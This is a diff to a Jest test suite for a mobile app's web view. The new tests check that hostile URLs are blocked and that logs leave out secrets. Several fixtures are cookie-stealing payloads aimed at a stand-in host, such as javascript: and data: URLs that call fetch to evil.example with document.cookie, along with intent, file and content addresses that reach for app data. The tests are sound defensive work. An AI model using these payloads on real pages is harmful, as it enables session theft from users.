@@ -6,12 +6,19 @@ import { startDevServer, type DevServer } from '@test/service';
 import { startTestApp, type TestApp } from '@test/harness';
 import { ScriptedWebView } from '@test/scripted_web_view';
 import { SYNC_NOW } from '@test/sync_fixtures';
+import { SIGN_IN_OR_OUT_LINKS } from '@test/link_fixtures';
 import { ticketObject } from '@test/ticket_fixtures';
 import { installRecordingNavigator, type RecordingNavigator } from '@test/recording_navigator';
 import { configureSettings } from '@/config/settings';
 import { AppLifecycle } from '@/librarys/app_lifecycle';
 import { TrackingLocation } from '@/librarys/service/tracking_location';
-import { SHARED_PREFERENCE, SHARED_PREFERENCE_KEYS as K } from '@/manager/config/shared_preferences_key';
+import {
+  ALL_SHARED_PREFERENCE_KEYS,
+  preferenceKeyText,
+  SHARED_PREFERENCE,
+  SHARED_PREFERENCE_KEYS as K,
+} from '@/manager/config/shared_preferences_key';
+import { PICK_UNDER_WAY_KEY, TWITTER_SIGN_IN_UNDER_WAY_KEY } from '@/platform/shared/adapter_keys';
 import { DataManager } from '@/manager/database/data_manager';
 import { Ticket } from '@/mvc/model/ticket';
 import { LoadingOverlayState } from '@/mvc/state/loading_overlay_state';
@@ -161,12 +168,69 @@ describe('navigation rules', () => {
 
   test.each([
     ['a foreign address some app opens: opened outside', true, 'prevent', ['https://example.com/']],
-    ['a foreign address nothing opens: loaded', false, 'navigate', []],
+    ['a foreign address nothing opens: not loaded either', false, 'prevent', []],
   ] as const)('%s', async (_name, openable, decision, opened) => {
     open();
     app.platform.urlLauncher.openable = () => openable;
     await expect(web.navigate('https://example.com/')).resolves.toBe(decision);
     expect(app.platform.urlLauncher.opened).toEqual(opened);
+  });
+
+  describe('an address that no app opens', () => {
+    /**
+     * What the launcher answers on Android 11 and later: the package manager shows the app only the handlers
+     * of the schemes its manifest's <queries> names (Expo's template: https; the app's plugin adds its own).
+     */
+    const QUERIED = [
+      'https',
+      ...jest.requireActual<{ LINK_SCHEMES: string[] }>('../../../../../plugins/with-link-queries')
+        .LINK_SCHEMES,
+    ];
+    const openedOnAndroid = (url: string) => QUERIED.includes(url.slice(0, url.indexOf(':')));
+
+    test.each([
+      ['a data address', 'data:text/html,<script>fetch("https://evil.example/?"+document.cookie)</script>'],
+      ['an intent', 'intent://scan/#Intent;scheme=zxing;package=evil.example;S.code=secret-1;end'],
+      ['a script', 'javascript:fetch("https://evil.example/?"+document.cookie)'],
+      ['a file of the phone', 'file:///data/data/jp.orvalle.app/databases/orvalle.db?secret-1'],
+      ['another app’s content', 'content://evil.example.provider/secret-1'],
+      ['a blob of another origin', 'blob:https://evil.example/secret-1'],
+    ])('%s is not loaded in the web view, and the log shows its scheme only', async (_name, url) => {
+      open();
+      app.platform.urlLauncher.openable = openedOnAndroid;
+      web.loads.length = 0;
+      await expect(web.navigate(url)).resolves.toBe('prevent');
+      expect(app.platform.urlLauncher.opened).toEqual([]);
+      expect(web.loads).toEqual([]);
+      const scheme = url.slice(0, url.indexOf(':') + 1);
+      expect(app.logs.has(`no app opens ${scheme} address: it is not loaded`)).toBe(true);
+      expect(app.logs.lines.join('\n')).not.toMatch(/secret-1|cookie/);
+    });
+
+    test('a foreign page no app opens is logged without its query', async () => {
+      open();
+      app.platform.urlLauncher.openable = () => false;
+      await expect(web.navigate('https://evil.example/login?user=secret-1#x')).resolves.toBe('prevent');
+      expect(app.logs.has('no app opens https://evil.example/login: it is not loaded')).toBe(true);
+      expect(app.logs.lines.join('\n')).not.toContain('secret-1');
+    });
+
+    test.each(['about:blank', 'about:srcdoc', 'blob:{origin}/5f0c-41'])(
+      '%s, which a page of the service makes for itself, is loaded',
+      async (url) => {
+        open();
+        app.platform.urlLauncher.openable = openedOnAndroid;
+        await expect(web.navigate(url.replace('{origin}', new URL(base).origin))).resolves.toBe('navigate');
+        expect(app.platform.urlLauncher.opened).toEqual([]);
+      },
+    );
+
+    test('a phone number on a page of the service opens the dialler', async () => {
+      open();
+      app.platform.urlLauncher.openable = openedOnAndroid;
+      await expect(web.navigate('tel:+81312345678')).resolves.toBe('prevent');
+      expect(app.platform.urlLauncher.opened).toEqual(['tel:+81312345678']);
+    });
   });
 
   test('the Apple sign-in page is loaded; the payment origin unset matches nothing', async () => {
@@ -374,7 +438,7 @@ describe('finished pages', () => {
       expect(drawn(tickets)).toEqual(['', 'A', '']);
     });
 
-    test('a session the server does not take: the token is forgotten and nothing is listed until one is made', async () => {
+    test("a session the server does not take: the token is forgotten, the kept account's tickets stay listed", async () => {
       const { tickets } = await signedInThenPage(() => ({
         session: 'unknown-session',
         orvalle_auth: 'x'.repeat(120),
@@ -382,8 +446,8 @@ describe('finished pages', () => {
       expect(SHARED_PREFERENCE.getStringWithKey(K.USER_ID, '')).toBe('');
       expect(SHARED_PREFERENCE.getStringWithKey(K.TOKEN, '')).toBe('');
       expect(SHARED_PREFERENCE.getBool(K.LOGINED, true)).toBe(false);
-      expect(drawn(tickets)).toEqual(['', '']);
-      expect(await listed()).toEqual([]);
+      expect(drawn(tickets)).toEqual(['', 'A', '']);
+      expect(await listed()).toEqual(['A']);
     });
   });
 
@@ -396,6 +460,31 @@ describe('finished pages', () => {
     await settle();
     expect(SHARED_PREFERENCE.getString('session')).not.toBe('theirs');
     expect(SHARED_PREFERENCE.getStringWithKey(K.USER_ID, '')).toBe('');
+  });
+
+  test("a page's cookie named like any key of the app changes none of them; other cookies are stored apart", async () => {
+    open();
+    await settle();
+    const ownKeys = [
+      ...ALL_SHARED_PREFERENCE_KEYS.map(preferenceKeyText),
+      TWITTER_SIGN_IN_UNDER_WAY_KEY,
+      PICK_UNDER_WAY_KEY,
+    ];
+    for (const key of ownKeys) await SHARED_PREFERENCE.setString(key, `app-${key}`);
+    // A cookie that an earlier version stored under its bare name.
+    await SHARED_PREFERENCE.setString('lang', 'old');
+    web.cookies.set(`${base}top`, [
+      ...ownKeys.map((name) => ({ name, value: 'forged' })),
+      { name: 'cookie.lang', value: 'forged' },
+      { name: 'lang', value: 'ja' },
+    ]);
+    await state.onPageFinished(`${base}top`);
+    await settle();
+    const changed = ownKeys.filter((key) => SHARED_PREFERENCE.getString(key) !== `app-${key}`);
+    expect(changed).toEqual([]);
+    expect(
+      ['lang', 'cookie.lang', 'cookie.cookie.lang'].map((key) => SHARED_PREFERENCE.getString(key)),
+    ).toEqual(['old', 'ja', 'NotFound']);
   });
 
   test('the alert override runs on every page, and a page without a script context is no failure', async () => {
@@ -778,6 +867,20 @@ describe('hostile addresses: each rule reads the origin and the path, never the 
     expect(signedOut).toHaveBeenCalledTimes(1);
   });
 
+  test.each(['%6Cogout', '%6cogout?from=menu', 'ja/l%6Fgout', 'user/u%6Esubscribe/succeed?confirm=yes'])(
+    'the sign-out page as the service reads it, %s, deletes the push token and signs out',
+    async (path) => {
+      open();
+      const deleted = jest.spyOn(state.controller.offlineManager, 'deleteNotificationToken');
+      const signedOut = jest.spyOn(state.controller, 'onLogoutSuccess');
+      await expect(web.navigate(base + path)).resolves.toBe('navigate');
+      await state.onPageFinished(base + path);
+      await settle();
+      expect(deleted).toHaveBeenCalledTimes(1);
+      expect(signedOut).toHaveBeenCalledTimes(1);
+    },
+  );
+
   test('only the service’s "/top" and "/user" pages end the sign-in overlay', async () => {
     open();
     state.showLoading();
@@ -823,33 +926,67 @@ describe('hostile addresses: each rule reads the origin and the path, never the 
 });
 
 describe('deep links waiting for the web view', () => {
+  const outside = 'a link outside the service is dropped';
+  const signsInOrOut = 'a link to a page that signs in or out is dropped';
+  // "{base}" is the service's address. The links to a page that signs in or out are those an older version
+  // stored without sorting them.
   const hostileLinks = [
-    ['a script', "javascript:fetch('//evil.example/?'+document.cookie)//http"],
-    ['a foreign page', 'https://evil.example/fake-login'],
-    ['the service as user-info', 'http://user@evil.example/'],
-    ['the sign-in redirect', 'twittersdk://?oauth_token=t&oauth_verifier=v'],
-    ['a data address', 'data:text/html,<script>alert(1)</script>'],
+    [
+      'a script',
+      "javascript:fetch('//evil.example/?'+document.cookie)//http",
+      `${outside}: javascript: address`,
+    ],
+    [
+      'a foreign page',
+      'https://evil.example/fake-login?secret-1',
+      `${outside}: https://evil.example/fake-login`,
+    ],
+    ['the service as user-info', 'http://user@evil.example/', `${outside}: http://evil.example/`],
+    [
+      'the sign-in redirect',
+      'twittersdk://?oauth_token=t&oauth_verifier=v',
+      `${outside}: the sign-in redirect`,
+    ],
+    ['a data address', 'data:text/html,<script>alert(1)</script>', `${outside}: data: address`],
+    ...SIGN_IN_OR_OUT_LINKS.map(([name, path, shown]) => [
+      name,
+      `{base}${path}`,
+      `${signsInOrOut}: {base}${shown}`,
+    ]),
   ];
+  const withBase = (text: string) => text.replace('{base}', base);
 
-  test.each(hostileLinks)('%s is not the first page; the top page is', async (_name, link) => {
-    await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, link);
+  test.each(hostileLinks)('%s is not the first page; the top page is', async (_name, link, logged) => {
+    await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, withBase(link));
     open();
     await settle();
     expect(web.loads).toEqual([base]);
     expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, '')).toBe('');
+    expect(app.logs.has(`WebScreen#onLoad ${withBase(logged)}`)).toBe(true);
+    expect(app.logs.lines.join('\n')).not.toContain('secret-1');
   });
 
-  test.each(hostileLinks)('%s arriving while the app was away is dropped', async (_name, link) => {
+  test.each(hostileLinks)('%s arriving while the app was away is dropped', async (_name, link, logged) => {
     open();
     const stop = state.attach();
     web.loads.length = 0;
-    await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, link);
+    await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, withBase(link));
     AppLifecycle.getInstance().handleAppState('background');
     AppLifecycle.getInstance().handleAppState('active');
     await settle();
     stop();
     expect(web.loads).toEqual([]);
     expect(SHARED_PREFERENCE.getStringWithKey(K.APPLINK_URL, '')).toBe('');
+    expect(app.logs.has(`WebScreen#resumed ${withBase(logged)}`)).toBe(true);
+  });
+
+  test('a stored link to the token sign-in page is dropped; the app signs in with its own token', async () => {
+    await SHARED_PREFERENCE.setStringWithKey(K.APPLINK_URL, `${base}login/token?id=X&token=Y`);
+    await SHARED_PREFERENCE.setStringWithKey(K.USER_ID, 'u-7');
+    await SHARED_PREFERENCE.setStringWithKey(K.TOKEN, 'tk-9');
+    open();
+    await settle();
+    expect(web.loads).toEqual([`${base}login/token?id=u-7&token=tk-9`]);
   });
 });
 
